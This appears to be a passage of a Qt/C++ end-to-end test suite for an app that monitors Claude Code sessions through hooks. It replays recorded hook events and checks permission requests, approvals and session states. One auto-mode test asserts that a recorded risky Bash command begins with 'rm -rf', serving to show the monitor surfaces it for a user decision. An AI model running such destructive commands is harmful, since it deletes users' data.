// The monitor end to end: the real socket server and hook script feed the
// store on its own thread; answers go back through the socket or into a
// private tmux server's pane.
#include "manualclock.h"
#include "privatetmux.h"
#include "recordedtranscripts.h"
#include "recordinganalytics.h"
#include "storefixture.h"
#include "texts.h"

#include "hooks/hookactivitytracker.h"
#include "hooks/hooksocketserver.h"
#include "model/sessionstatus.h"
#include "sessions/dialogcalls.h"
#include "sessions/sessionlifecycle.h"
#include "sessions/sessionmonitor.h"
#include "sessions/sessionpersistence.h"
#include "terminal/tmux/claudedialog.h"
#include "transcripts/interruptwatcher.h"
#include "transcripts/transcriptfiles.h"

#include <QDir>
#include <QDirIterator>
#include <QElapsedTimer>
#include <QFile>
#include <QFileInfo>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QRandomGenerator>
#include <QScopeGuard>
#include <QSignalSpy>
#include <QThread>

#include <signal.h>
#include <unistd.h>

using namespace halcyra;

using halcyra::testing::readText;
using namespace Qt::StringLiterals;

namespace {

QList<QJsonObject> fixture(const QString &name)
{
    QFile file(QStringLiteral(HALCYRA_TEST_DATA "/sessions/") + name);
    if (!file.open(QIODevice::ReadOnly))
        qFatal("missing fixture");
    QList<QJsonObject> lines;
    for (const QByteArray &line : file.readAll().split('\n'))
        if (!line.trimmed().isEmpty())
            lines.append(QJsonDocument::fromJson(line).object());
    return lines;
}

// A call of a session, open or settled, for the count of the calls a
// dialog could be about.
struct OpenCall
{
    QString id, name, text; // text: a Bash command, an agent's description
    model::ToolStatus status = model::ToolStatus::running;
    bool agentsCall = false; // made by the agent of the Agent call before it
};

// The command that runs the pane stand-in for Claude Code showing the
// recorded dialog `screen` (under tests/data/terminal/dialogs), writing what
// it is answered to `out`; `mode` as terminaldialog.py takes it.
QString dialogStandIn(const QString &screen, const QString &out, const QString &mode = {})
{
    return QStringLiteral("/usr/bin/python3 '" HALCYRA_SOURCE_ROOT
                          "/tests/sessions/terminaldialog.py' '" HALCYRA_TEST_DATA
                          "/terminal/dialogs/%1.txt' '%2'%3")
        .arg(screen, out, mode.isEmpty() ? QString() : u' ' + mode);
}

// The command that runs the pane stand-in for Claude Code showing what
// `screenFile` holds, drawn again from it on SIGUSR1 (see standInOf),
// writing what it is answered to `out`.
QString redrawnDialogStandIn(const QString &screenFile, const QString &out)
{
    return QStringLiteral("/usr/bin/python3 '" HALCYRA_SOURCE_ROOT
                          "/tests/sessions/terminaldialog.py' '%1' '%2'")
        .arg(screenFile, out);
}

// The stand-in's process in the pane of shell `panePid` (0: none).
qint64 standInOf(qint64 panePid)
{
    qint64 standIn = 0;
    for (const platform::ProcessInfo &process : platform::processSnapshot())
        if ((process.pid == panePid || process.ppid == panePid) &&
            process.command.contains(u"terminaldialog.py"))
            standIn = process.pid;
    return standIn;
}

// Writes `text` as the whole of `path`.
bool writeText(const QString &path, const QString &text)
{
    QFile file(path);
    return file.open(QIODevice::WriteOnly | QIODevice::Truncate) &&
           file.write(text.toUtf8()) == text.toUtf8().size();
}

// Everything a monitor needs, real except the monitor's own clock.
struct MonitorFixture
{
    QTemporaryDir dir;
    QString socket = dir.filePath(QStringLiteral("h.sock"));
    testing::ManualClock monitorClock;
    sessions::SessionFocusCache focusCache{dir.filePath(QStringLiteral("focus.json"))};
    sessions::SummaryCache summaries{dir.filePath(QStringLiteral("summaries"))};
    transcripts::ConversationParser parser;
    sessions::SessionStoreThread store{sessions::SessionStoreServices{
        platform::systemClock(), platform::processTable(), focusCache, summaries, parser}};
    transcripts::InterruptWatcherManager watchers; // outlives the server, whose handler posts to it
    hooks::HookActivityTracker tracker;
    std::unique_ptr<hooks::HookSocketServer> server;
    platform::ProcessRunner runner;
    terminal::TmuxPathFinder tmuxPaths{{QStringLiteral("/usr/bin/tmux")}};
    testing::RecordingAnalytics analytics;
    std::unique_ptr<sessions::SessionMonitor> monitor;

    explicit MonitorFixture(QStringList tmuxServerArgs = {})
    {
        qputenv("HALCYRA_SOCKET_PATH", socket.toUtf8());
        server = std::make_unique<hooks::HookSocketServer>(platform::systemClock(), tracker);
        monitor = std::make_unique<sessions::SessionMonitor>(sessions::SessionMonitor::Services{
            store, *server, watchers, monitorClock, runner, platform::processTable(), tmuxPaths, analytics,
            std::move(tmuxServerArgs)});
    }
    ~MonitorFixture() { monitor.reset(); }

    std::optional<model::SessionState> session(const QString &id) const
    {
        for (const auto &s : monitor->instances())
            if (s.sessionId == id)
                return s;
        return std::nullopt;
    }

    // The request the session waits on, where it waits on one.
    std::optional<model::PermissionContext> request(const QString &id) const
    {
        const auto shown = session(id);
        const model::PermissionContext *request = shown ? shown->phase.permissionContext() : nullptr;
        return request ? std::optional(*request) : std::nullopt;
    }

    // A session in `cwd` whose Claude Code (`pid`) asks a Bash call in its
    // own dialog, as the hook tells of it.
    void askInDialog(const QString &sessionId, const QString &cwd, qint64 pid,
                     const QString &toolUseId = QStringLiteral("toolu_01Dialog"))
    {
        model::PermissionContext asked{toolUseId, QStringLiteral("Bash"), std::nullopt,
                                       QDateTime::currentDateTimeUtc()};
        asked.inTerminalDialog = true;
        store.post(model::events::SessionDiscovered{sessionId, cwd, pid, std::nullopt,
                                                    model::SessionPhase::Kind::waitingForApproval, asked});
    }

    // The hook script of the source tree, pointed at this fixture's socket.
    QString hookScript() const
    {
        QFile source(QStringLiteral(HALCYRA_SOURCE_ROOT "/src/resources/halcyra-state.py"));
        if (!source.open(QIODevice::ReadOnly))
            qFatal("no hook script");
        const QString path = dir.filePath(QStringLiteral("halcyra-state.py"));
        QFile target(path);
        if (!target.open(QIODevice::WriteOnly))
            qFatal("cannot write the hook script");
        target.write(source.readAll().replace("__HALCYRA_SOCKET__", socket.toUtf8()));
        return path;
    }
    // `environment`: variables Claude Code set for its hooks (e.g. CLAUDE_CODE_ENTRYPOINT).
    std::unique_ptr<QProcess> runHook(const QJsonObject &payload, const QJsonObject &environment = {}) const
    {
        auto process = std::make_unique<QProcess>();
        QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
        for (const char *name : {"CLAUDE_CODE_ENTRYPOINT", "CLAUDE_CODE_SESSION_ATTENDED"})
            env.remove(QLatin1String(name));
        for (auto it = environment.begin(); it != environment.end(); ++it)
            env.insert(it.key(), it.value().toString());
        process->setProcessEnvironment(env);
        process->start(QStringLiteral("/usr/bin/python3"), {hookScript()});
        process->write(QJsonDocument(payload).toJson(QJsonDocument::Compact));
        process->closeWriteChannel();
        return process;
    }

    // True once every hook event sent before has been applied: the server
    // serves its connections in order and the store its events, so a
    // session started after them shows only after they did.
    bool caughtUp()
    {
        const QString id = QStringLiteral("caught-up-%1").arg(++caughtUpRuns);
        const QJsonObject start{{QStringLiteral("session_id"), id},
                                {QStringLiteral("hook_event_name"), QStringLiteral("SessionStart")},
                                {QStringLiteral("source"), QStringLiteral("startup")},
                                {QStringLiteral("cwd"), dir.path()}};
        const auto run = runHook(start);
        return run->waitForFinished(testing::scaledWaitMs(20000)) &&
               QTest::qWaitFor([&] { return session(id).has_value(); }, testing::scaledWaitMs(20000));
    }
    int caughtUpRuns = 0;
};

// The hook events of a case recorded from the real Claude Code (under
// tests/data/claudecode), its transcripts put where Claude Code wrote them in
// this test's home. The recorded home, /home/dev, is this home in the events'
// transcript paths; the working directories stay as recorded.
QList<QJsonObject> recordedCase(const QString &name)
{
    const QString base = QStringLiteral(HALCYRA_TEST_DATA "/claudecode/") + name;
    const QString projects = QDir::homePath() + QStringLiteral("/.claude/projects/");
    QDirIterator files(base + QStringLiteral("/transcripts"), QDir::Files, QDirIterator::Subdirectories);
    while (files.hasNext()) {
        const QString file = files.next();
        const QString to = projects + QDir(base + QStringLiteral("/transcripts")).relativeFilePath(file);
        QDir().mkpath(QFileInfo(to).path());
        QFile::remove(to);
        QFile::copy(file, to);
    }
    QString text = readText(base + QStringLiteral("/hooks.jsonl"));
    text.replace(QStringLiteral("/home/dev/.claude/"), QDir::homePath() + QStringLiteral("/.claude/"));
    QList<QJsonObject> records;
    for (const QString &line : text.split(u'\n', Qt::SkipEmptyParts))
        records << QJsonDocument::fromJson(line.toUtf8()).object();
    return records;
}

} // namespace

Q_DECLARE_METATYPE(QList<OpenCall>)

class TestSessionMonitor : public QObject
{
    Q_OBJECT

private slots:
    // The waiting sessions follow each list the monitor takes, whether it
    // came alone or stood for several publications (a busy main thread):
    // always the list's sessions that need the user, in the list's order.
    void pendingFollowsEveryPublication()
    {
        MonitorFixture f;
        bool matches = true;
        int lists = 0;
        QObject::connect(f.monitor.get(), &sessions::SessionMonitor::instancesChanged, [&] {
            sessions::SessionList waiting;
            for (const model::SessionState &s : f.monitor->instances())
                if (s.phase.needsUser())
                    waiting.append(s);
            matches = matches && waiting == f.monitor->pendingInstances();
            ++lists;
        });
        const QList<std::pair<QString, QString>> events{
            {QStringLiteral("UserPromptSubmit"), QStringLiteral("processing")},
            {QStringLiteral("Stop"), QStringLiteral("waiting_for_input")},
            {QStringLiteral("PreToolUse"), QStringLiteral("running_tool")},
            {QStringLiteral("SessionEnd"), QStringLiteral("ended")}};
        QRandomGenerator random(7);
        for (int step = 0; step < 300; ++step) {
            const auto &[event, status] = events.at(int(random.bounded(events.size())));
            f.monitor->receiveHookEvent(
                testing::hook(event, status, QStringLiteral("s%1").arg(random.bounded(8))));
            if (random.bounded(6) == 0)
                QCoreApplication::processEvents();
            // Now and then the main thread catches up with the store, so that
            // lists arrive alone as well as coalesced, however busy the machine.
            if (step % 25 == 24) {
                const QString mark = QStringLiteral("mark%1").arg(step);
                f.monitor->receiveHookEvent(
                    testing::hook(QStringLiteral("Stop"), QStringLiteral("waiting_for_input"), mark));
                QTRY_VERIFY(f.session(mark).has_value());
            }
        }
        f.monitor->receiveHookEvent(testing::hook(QStringLiteral("Stop"), QStringLiteral("waiting_for_input"),
                                                  QStringLiteral("last")));
        QTRY_VERIFY(f.session(QStringLiteral("last")).has_value());
        QVERIFY(lists > 10);
        QVERIFY(matches);
    }

    void initTestCase()
    {
        testing::temporaryHome();
        qputenv("HALCYRA_DISABLE_JSONL_SYNC", "1");
        // A missing transcript is given up on quickly (read once, before any watcher).
        qputenv("HALCYRA_INTERRUPT_WATCH_GIVEUP_MS", "300");
    }

    // Claude Code 2.1 creates the transcript at the session's first prompt.
    // The user starts claude, reads for longer than the watcher looks for the
    // file, then asks and presses Escape: the interruption is seen and the
    // session is idle. The recorded hooks through the real script, the
    // recorded transcript and its Escape.
    void interruptSeenWhenTheFirstPromptComesLate()
    {
        MonitorFixture f;
        f.monitor->startMonitoring();
        QTRY_VERIFY(f.server->isListening());
        const QString sessionId = QStringLiteral("4ee61f1d-2f55-497c-9ecf-e03bffb81707");
        const QString cwd = QStringLiteral("/home/dev/project");
        auto recordedHook = [&](const QString &event) {
            QFile file(QStringLiteral(HALCYRA_TEST_DATA "/hooks/") + event + QStringLiteral(".jsonl"));
            if (!file.open(QIODevice::ReadOnly))
                qFatal("missing hook fixture");
            QJsonObject payload =
                QJsonDocument::fromJson(file.readLine()).object().value(QStringLiteral("payload")).toObject();
            payload.insert(QStringLiteral("session_id"), sessionId);
            payload.insert(QStringLiteral("transcript_path"),
                           transcripts::sessionTranscriptPath(cwd, sessionId));
            auto run = f.runHook(payload);
            QVERIFY(run->waitForFinished(20000));
        };
        QSignalSpy gaveUp(&f.watchers, &transcripts::InterruptWatcherManager::watcherGaveUp);
        QSignalSpy changes(&f.watchers, &transcripts::InterruptWatcherManager::fileChangeDetected);
        recordedHook(QStringLiteral("SessionStart"));
        QTRY_VERIFY_WITH_TIMEOUT(gaveUp.size() == 1, 10000);

        recordedHook(QStringLiteral("UserPromptSubmit"));
        QTRY_COMPARE(f.session(sessionId)->phase, model::SessionPhase::processing());
        QFile recorded(QStringLiteral(HALCYRA_TEST_DATA
                                      "/transcripts/claude-code/t4_tui_interrupt_compact_clear/"
                                      "-home-dev-project/4ee61f1d-2f55-497c-9ecf-e03bffb81707.jsonl"));
        QVERIFY(recorded.open(QIODevice::ReadOnly));
        const QList<QByteArray> lines = recorded.readAll().split('\n');
        const qsizetype escape = std::find_if(lines.cbegin(), lines.cend(),
                                              [](const QByteArray &line) {
                                                  return line.contains("\"[Request interrupted by user]\"") &&
                                                         line.contains("\"type\": \"user\"");
                                              }) -
                                 lines.cbegin();
        QVERIFY(escape < lines.size());
        const QString path = transcripts::sessionTranscriptPath(cwd, sessionId);
        QVERIFY(QDir().mkpath(QFileInfo(path).absolutePath()));
        QFile transcript(path);
        QVERIFY(transcript.open(QIODevice::WriteOnly));
        for (qsizetype i = 0; i < escape; ++i)
            transcript.write(lines.at(i) + '\n');
        transcript.flush();
        QTRY_VERIFY_WITH_TIMEOUT(!changes.isEmpty(), 10000); // followed from here on

        transcript.write(lines.at(escape) + '\n');
        transcript.flush();
        QTRY_COMPARE_WITH_TIMEOUT(f.session(sessionId)->phase, model::SessionPhase::idle(), 10000);
    }

    // A print-mode run (`claude -p`) replayed through the real hook script
    // with what Claude Code 2.1.346 sent and set (its entry point "sdk-cli",
    // CLAUDE_CODE_SESSION_ATTENDED=0): its permission request is not held,
    // so the hook returns at once with no answer and Claude Code refuses the
    // call itself, as it does without the app; and the session never waits
    // for the user (it takes no input): no card at its start, at its
    // request or at its end.
    void printModeRunWaitsForNoOne()
    {
        MonitorFixture f;
        f.monitor->startMonitoring();
        QTRY_VERIFY(f.server->isListening());
        QStringList waited;
        QObject::connect(f.monitor.get(), &sessions::SessionMonitor::pendingInstancesChanged, [&] {
            for (const model::SessionState &s : f.monitor->pendingInstances())
                waited << s.phase.description();
        });
        const QList<QJsonObject> run =
            fixture(QStringLiteral("../claudecode/print-mode-request-left-to-claude-code/hooks.jsonl"));
        QVERIFY(run.size() >= 5);
        QString sessionId;
        bool asked = false;
        for (const QJsonObject &record : run) {
            const QJsonObject payload = record.value(QStringLiteral("payload")).toObject();
            const QJsonObject env = record.value(QStringLiteral("env")).toObject();
            QCOMPARE(env.value(QStringLiteral("CLAUDE_CODE_ENTRYPOINT")).toString(),
                     QStringLiteral("sdk-cli"));
            sessionId = payload.value(QStringLiteral("session_id")).toString();
            auto hook =
                f.runHook(payload, QJsonObject{{QStringLiteral("CLAUDE_CODE_ENTRYPOINT"),
                                                env.value(QStringLiteral("CLAUDE_CODE_ENTRYPOINT"))},
                                               {QStringLiteral("CLAUDE_CODE_SESSION_ATTENDED"),
                                                env.value(QStringLiteral("CLAUDE_CODE_SESSION_ATTENDED"))}});
            QTRY_VERIFY2_WITH_TIMEOUT(
                hook->state() == QProcess::NotRunning,
                qPrintable(record.value(QStringLiteral("event")).toString() + QStringLiteral(" waits")),
                20000);
            QCOMPARE(hook->readAllStandardOutput(), QByteArray());
            if (record.value(QStringLiteral("event")).toString() == QStringLiteral("PermissionRequest")) {
                asked = true;
                QVERIFY(f.server->pendingPermissions().isEmpty());
            }
            if (record.value(QStringLiteral("event")).toString() == QStringLiteral("Stop"))
                QTRY_COMPARE(f.session(sessionId)->phase, model::SessionPhase::idle());
        }
        QVERIFY(asked);
        QTRY_VERIFY(!f.session(sessionId).has_value()); // ended
        QCOMPARE(waited, QStringList());
    }

    void permissionRequestEndToEnd()
    {
        MonitorFixture f;
        f.monitor->startMonitoring();
        QTRY_VERIFY(f.server->isListening());

        const QList<QJsonObject> flow = fixture(QStringLiteral("permission_flow.jsonl"));
        const QJsonObject pre = flow.at(0).value(QStringLiteral("payload")).toObject();
        const QJsonObject ask = flow.at(1).value(QStringLiteral("payload")).toObject();
        const QString sessionId = pre.value(QStringLiteral("session_id")).toString();
        const QString toolUseId = pre.value(QStringLiteral("tool_use_id")).toString();

        auto preRun = f.runHook(pre);
        QVERIFY(preRun->waitForFinished(20000));
        QCOMPARE(preRun->readAllStandardOutput(), QByteArray());
        QTRY_VERIFY(f.session(sessionId).has_value());
        QTRY_VERIFY(f.watchers.isRegistered(sessionId)); // an active session's transcript is watched
        // Told by the store's thread through a queued call of its own.
        QTRY_COMPARE(f.analytics.sent.value(0).first, QStringLiteral("app.session_detected"));
        QCOMPARE(f.analytics.context.value(QStringLiteral("session_count")), QStringLiteral("1"));

        auto askRun = f.runHook(ask);
        QTRY_VERIFY_WITH_TIMEOUT(f.monitor->pendingInstances().size() == 1, 20000);
        const model::SessionState waiting = f.monitor->pendingInstances().first();
        QCOMPARE(waiting.sessionId, sessionId);
        QCOMPARE(waiting.phase.kind(), model::SessionPhase::Kind::waitingForApproval);
        QCOMPARE(waiting.phase.permissionContext()->toolUseId, toolUseId); // paired with the PreToolUse
        QCOMPARE(waiting.chatItems.first().toolCall()->status, model::ToolStatus::waitingForApproval);
        QVERIFY(askRun->state() == QProcess::Running); // Claude Code still waits for the user

        f.monitor->answer(model::PermissionReply::allow(sessionId, toolUseId));
        QVERIFY(askRun->waitForFinished(20000));
        const QJsonObject answer = QJsonDocument::fromJson(askRun->readAllStandardOutput()).object();
        QCOMPARE(answer.value(QStringLiteral("hookSpecificOutput"))
                     .toObject()
                     .value(QStringLiteral("decision"))
                     .toObject()
                     .value(QStringLiteral("behavior"))
                     .toString(),
                 QStringLiteral("allow"));

        QTRY_VERIFY(f.monitor->pendingInstances().isEmpty());
        const model::SessionState after = *f.session(sessionId);
        QCOMPARE(after.phase, model::SessionPhase::processing());
        QCOMPARE(after.chatItems.first().toolCall()->status, model::ToolStatus::running);
    }

    void socketFailureReachesTheStore()
    {
        MonitorFixture f;
        model::HookEvent e = testing::toolHook(QStringLiteral("PermissionRequest"),
                                               QStringLiteral("waiting_for_approval"), QStringLiteral("A"));
        f.monitor->receiveHookEvent(e);
        QTRY_COMPARE(f.monitor->pendingInstances().size(), 1);
        f.monitor->receivePermissionFailure(QStringLiteral("s1"), QStringLiteral("A"),
                                            hooks::PermissionEndReason::HungUp);
        QTRY_VERIFY(f.monitor->pendingInstances().isEmpty());
        QCOMPARE(f.session(QStringLiteral("s1"))->phase, model::SessionPhase::idle());
    }

    void pendingListKeepsOrderAndWaitingPhases()
    {
        MonitorFixture f;
        const QList<std::pair<QString, QString>> events{
            {QStringLiteral("a-idle"), QStringLiteral("unknown")},
            {QStringLiteral("b-processing"), QStringLiteral("processing")},
            {QStringLiteral("c-approval"), QStringLiteral("waiting_for_approval")},
            {QStringLiteral("d-input"), QStringLiteral("waiting_for_input")},
            {QStringLiteral("e-compacting"), QStringLiteral("compacting")}};
        for (const auto &[id, status] : events) {
            model::HookEvent e = testing::toolHook(
                status == QStringLiteral("waiting_for_approval") ? QStringLiteral("PermissionRequest")
                                                                 : QStringLiteral("UserPromptSubmit"),
                status, QStringLiteral("t-") + id, QStringLiteral("Bash"), id);
            f.monitor->receiveHookEvent(e);
        }
        QTRY_COMPARE(f.monitor->instances().size(), 5);
        QStringList pending;
        for (const auto &s : f.monitor->pendingInstances())
            pending.append(s.sessionId);
        QCOMPARE(pending, (QStringList{QStringLiteral("c-approval"), QStringLiteral("d-input")}));
    }

    // What Claude Code may send while one of its permission requests is held,
    // and what the store, the card and the queue show after it. Each row
    // runs the real hook script against the real server.
    void heldRequestStaysAnswerable_data()
    {
        QTest::addColumn<QString>("then");      // a follow-up hook event, or "hang up"
        QTest::addColumn<bool>("stillWaiting"); // the store, the card and the queue still show the request
        QTest::addColumn<bool>("sessionLeft");  // the session left the list
        QTest::newRow("permission_prompt notification") << "Notification" << true << false;
        QTest::newRow("PreToolUse of another tool") << "PreToolUse" << true << false;
        QTest::newRow("Stop of another turn") << "Stop" << true << false;
        QTest::newRow("SessionEnd") << "SessionEnd" << false << true;
        QTest::newRow("connection closed by Claude Code") << "hang up" << false << false;
    }

    void heldRequestStaysAnswerable()
    {
        QFETCH(QString, then);
        QFETCH(bool, stillWaiting);
        QFETCH(bool, sessionLeft);

        MonitorFixture f;
        f.monitor->startMonitoring();
        QTRY_VERIFY(f.server->isListening());
        const QList<QJsonObject> flow = fixture(QStringLiteral("permission_flow.jsonl"));
        const QString sessionId = flow.at(0).value(u"payload").toObject().value(u"session_id").toString();
        const QString toolUseId = flow.at(0).value(u"payload").toObject().value(u"tool_use_id").toString();
        QVERIFY(f.runHook(flow.at(0).value(u"payload").toObject())->waitForFinished(20000));
        auto ask = f.runHook(flow.at(1).value(u"payload").toObject());
        QTRY_VERIFY_WITH_TIMEOUT(f.monitor->pendingInstances().size() == 1, 20000);

        QJsonObject followUp;
        for (const QJsonObject &line : fixture(QStringLiteral("held_followups.jsonl")))
            if (line.value(u"event").toString() == then)
                followUp = line.value(u"payload").toObject();
        if (then == u"hang up") {
            // Claude Code gave up on the hook (answered in its own dialog):
            // the server reports the closed connection through its failure handler.
            ask->kill();
            QVERIFY(ask->waitForFinished(5000));
            f.monitor->receivePermissionFailure(sessionId, toolUseId);
        } else {
            QVERIFY(!followUp.isEmpty());
            auto run = f.runHook(followUp);
            QVERIFY(run->waitForFinished(20000));
            QCOMPARE(run->readAllStandardOutput(), QByteArray());
        }

        const auto shown = [&] {
            const auto session = f.session(sessionId);
            const auto *context = session ? session->phase.permissionContext() : nullptr;
            const bool card = context && context->toolUseId == toolUseId;
            const bool stored = session && session->heldPermissions.size() == 1;
            const bool queued =
                std::any_of(f.monitor->instances().cbegin(), f.monitor->instances().cend(),
                            [&](const model::SessionState &s) { return !s.heldPermissions.isEmpty(); });
            return std::tuple{card, stored, queued};
        };
        if (stillWaiting) {
            // Once the store has taken the follow-up (its process ending says
            // only that the server has it), the request is still there.
            QVERIFY(f.caughtUp());
            QCOMPARE(shown(), std::tuple(true, true, true));
            QCOMPARE(f.server->pendingPermissions().size(), 1);
            // ... and answerable.
            std::optional<hooks::ReplyOutcome> outcome;
            f.monitor->answer(model::PermissionReply::allow(sessionId, toolUseId), nullptr,
                              [&](hooks::ReplyOutcome o) { outcome = o; });
            QVERIFY(ask->waitForFinished(20000));
            const QJsonObject printed = QJsonDocument::fromJson(ask->readAllStandardOutput()).object();
            QCOMPARE(printed.value(u"hookSpecificOutput")
                         .toObject()
                         .value(u"decision")
                         .toObject()
                         .value(u"behavior"),
                     QJsonValue(QStringLiteral("allow")));
            QTRY_VERIFY(outcome == hooks::ReplyOutcome::Written);
            QTRY_COMPARE(shown(), std::tuple(false, false, false));
            return;
        }
        QTRY_COMPARE(shown(), std::tuple(false, false, false));
        if (!sessionLeft)
            return;
        QTRY_VERIFY(!f.session(sessionId));
        // The session's end closes the held connection: the hook ends
        // without an answer, and a late press sends and records nothing.
        QTRY_VERIFY_WITH_TIMEOUT(ask->state() == QProcess::NotRunning, 20000);
        QCOMPARE(ask->readAllStandardOutput(), QByteArray());
        QTRY_VERIFY(f.server->pendingPermissions().isEmpty());
        std::optional<hooks::ReplyOutcome> outcome;
        f.monitor->answer(model::PermissionReply::allow(sessionId, toolUseId), nullptr,
                          [&](hooks::ReplyOutcome o) { outcome = o; });
        QTRY_VERIFY(outcome == hooks::ReplyOutcome::NotHeld);
    }

    // Claude Code's own "permission_prompt" notification (recorded) while the
    // app holds nothing for the session: Claude Code asks in its own dialog,
    // so the session waits for approval there.
    void permissionPromptWithNothingHeldWaitsForApproval_data()
    {
        QTest::addColumn<QString>("before");
        QTest::newRow("while a tool is announced") << QStringLiteral("PreToolUse");
        QTest::newRow("while the turn runs") << QStringLiteral("UserPromptSubmit");
    }
    void permissionPromptWithNothingHeldWaitsForApproval()
    {
        QFETCH(QString, before);
        MonitorFixture f;
        f.monitor->startMonitoring();
        QTRY_VERIFY(f.server->isListening());
        auto recorded = [](const QString &event) {
            const QByteArray text =
                readText(QStringLiteral(HALCYRA_TEST_DATA "/hooks/") + event + QStringLiteral(".jsonl"))
                    .toUtf8();
            return QJsonDocument::fromJson(text.left(text.indexOf('\n')))
                .object()
                .value(u"payload")
                .toObject();
        };
        const QJsonObject notice = recorded(QStringLiteral("Notification"));
        QCOMPARE(notice.value(u"notification_type").toString(), QStringLiteral("permission_prompt"));
        const QString sessionId = notice.value(u"session_id").toString();
        QJsonObject first = recorded(before);
        first.insert(QStringLiteral("session_id"), sessionId);
        QVERIFY(f.runHook(first)->waitForFinished(20000));
        QTRY_VERIFY(f.session(sessionId).has_value());
        QVERIFY(f.monitor->pendingInstances().isEmpty());

        QVERIFY(f.runHook(notice)->waitForFinished(20000));
        QTRY_COMPARE(f.session(sessionId)->phase.kind(), model::SessionPhase::Kind::waitingForApproval);
        QVERIFY(f.session(sessionId)->phase.permissionContext()->inTerminalDialog);
        QCOMPARE(model::sessionStatus(f.session(sessionId)->phase.kind()), model::SessionStatus::attention);
        QCOMPARE(f.monitor->pendingInstances().size(), 1);
        QVERIFY(f.server->pendingPermissions().isEmpty());
    }

    // Claude Code's "permission_prompt" notification coming after the turn's
    // Stop (a reminder of a dialog already answered), the whole recorded
    // transcript leaving no call open: a session waiting at its prompt stays
    // so unless Claude Code's record of its process shows a dialog open, or
    // there is no record to ask.
    void latePermissionPromptWithNothingOpen_data()
    {
        QTest::addColumn<QString>("record"); // "none", "other" (another session), else its waitingFor
        QTest::addColumn<model::SessionPhase::Kind>("after");
        using Kind = model::SessionPhase::Kind;
        QTest::newRow("no dialog in the record") << QString() << Kind::waitingForInput;
        QTest::newRow("a record of another session") << u"other"_s << Kind::waitingForInput;
        QTest::newRow("the record shows the dialog") << u"permission prompt"_s << Kind::waitingForApproval;
        QTest::newRow("no record to ask") << u"none"_s << Kind::waitingForApproval;
    }
    void latePermissionPromptWithNothingOpen()
    {
        QFETCH(QString, record);
        QFETCH(model::SessionPhase::Kind, after);
        MonitorFixture f;
        f.monitor->startMonitoring();
        QTRY_VERIFY(f.server->isListening());
        const QList<QJsonObject> run = recordedCase(QStringLiteral("plan-mode-bash-asked-in-dialog"));
        QJsonObject notice;
        QString sessionId;
        for (const QJsonObject &entry : run) {
            const QJsonObject payload = entry.value(u"payload").toObject();
            sessionId = payload.value(u"session_id").toString();
            if (payload.value(u"notification_type").toString() == u"permission_prompt") {
                notice = payload;
                continue;
            }
            QVERIFY(f.runHook(payload)->waitForFinished(20000));
        }
        QVERIFY(!notice.isEmpty());
        QVERIFY(f.caughtUp()); // the turn's Stop applied, not only its start
        QCOMPARE(f.session(sessionId)->phase.kind(), model::SessionPhase::Kind::waitingForInput);

        // Claude Code's record of its process (the hook names this test's).
        const QString recordPath =
            QDir::homePath() +
            QStringLiteral("/.claude/sessions/%1.json").arg(QCoreApplication::applicationPid());
        auto removeRecord = qScopeGuard([&] { QFile::remove(recordPath); });
        if (record != u"none") {
            QFile recorded(
                QStringLiteral(HALCYRA_TEST_DATA "/sessions/claude-code-2.1.346-at-permission-prompt.json"));
            QVERIFY(recorded.open(QIODevice::ReadOnly));
            QJsonObject fields = QJsonDocument::fromJson(recorded.readAll()).object();
            fields.insert(u"pid"_s, QCoreApplication::applicationPid());
            fields.insert(u"sessionId"_s, record == u"other" ? u"another-session"_s : sessionId);
            fields.remove(u"waitingFor"_s);
            fields.insert(u"status"_s, u"idle"_s);
            if (record != u"other" && !record.isEmpty()) {
                fields.insert(u"waitingFor"_s, record);
                fields.insert(u"status"_s, u"waiting"_s);
            }
            QVERIFY(QDir().mkpath(QFileInfo(recordPath).path()));
            QFile file(recordPath);
            QVERIFY(file.open(QIODevice::WriteOnly));
            file.write(QJsonDocument(fields).toJson());
        }

        QVERIFY(f.runHook(notice)->waitForFinished(20000));
        QVERIFY(f.caughtUp()); // the notification applied
        QCOMPARE(f.session(sessionId)->phase.kind(), after);
    }

    // Auto mode that cannot check a risky command asks in a dialog of its own
    // (stay, leave, cancel) and tells only through an "agent_needs_input"
    // notification: recorded from the real CLI in a folder named "café", whose
    // transcript Claude Code keeps under "-home-dev-caf-". The session waits
    // for a decision in the terminal, its card naming the command asked.
    void autoModeThatCannotCheckWaitsForADecision()
    {
        MonitorFixture f;
        f.monitor->startMonitoring();
        QTRY_VERIFY(f.server->isListening());
        const QList<QJsonObject> run = recordedCase(QStringLiteral("auto-mode-cannot-check"));
        QString sessionId;
        for (const QJsonObject &record : run) {
            const QJsonObject payload = record.value(u"payload").toObject();
            sessionId = payload.value(u"session_id").toString();
            QVERIFY(f.runHook(payload)->waitForFinished(20000));
            if (payload.value(u"notification_type").toString() == u"agent_needs_input")
                break;
        }
        QTRY_VERIFY(f.session(sessionId) &&
                    f.session(sessionId)->phase.kind() == model::SessionPhase::Kind::waitingForApproval);
        const model::PermissionContext *asked = f.session(sessionId)->phase.permissionContext();
        QVERIFY(asked->inTerminalDialog);
        QCOMPARE(asked->toolName, QStringLiteral("Bash"));
        QVERIFY(asked->toolInput->value(QStringLiteral("command")).toString()->startsWith(u"rm -rf"));
        QCOMPARE(f.monitor->pendingInstances().size(), 1);
        QVERIFY(f.server->pendingPermissions().isEmpty());
    }

    // A background agent's command asks for permission after the main turn
    // ended, while the session waits at its prompt (recorded): the session
    // waits for approval of the agent's call, held by the app when its
    // announcement came through, asked in Claude Code's dialog when it did
    // not (an agent the app did not see start).
    //
    // Told only by Claude Code's "permission_prompt" notification (its hook
    // did not ask), the call is found in the transcripts as Claude Code had
    // written them when it asked: the agent's call that launched it is
    // closed (a background agent's is, at once), and the dialog asks the
    // oldest call left open among the agents still running.
    void backgroundAgentAsksAfterTheTurnEnded_data()
    {
        QTest::addColumn<bool>("announced");
        QTest::addColumn<bool>("hookAsks"); // false: only the notification tells
        QTest::newRow("held") << true << true;
        QTest::newRow("asked in the dialog") << false << true;
        QTest::newRow("told only by the notification") << false << false;
    }
    void backgroundAgentAsksAfterTheTurnEnded()
    {
        QFETCH(bool, announced);
        QFETCH(bool, hookAsks);
        MonitorFixture f;
        f.monitor->startMonitoring();
        QTRY_VERIFY(f.server->isListening());
        const QList<QJsonObject> run = recordedCase(QStringLiteral("background-agent-inner-approval"));
        // The transcripts as they stood when the agent asked: the session's
        // up to its turn's end, the agent's up to its Bash call.
        const QString recorded =
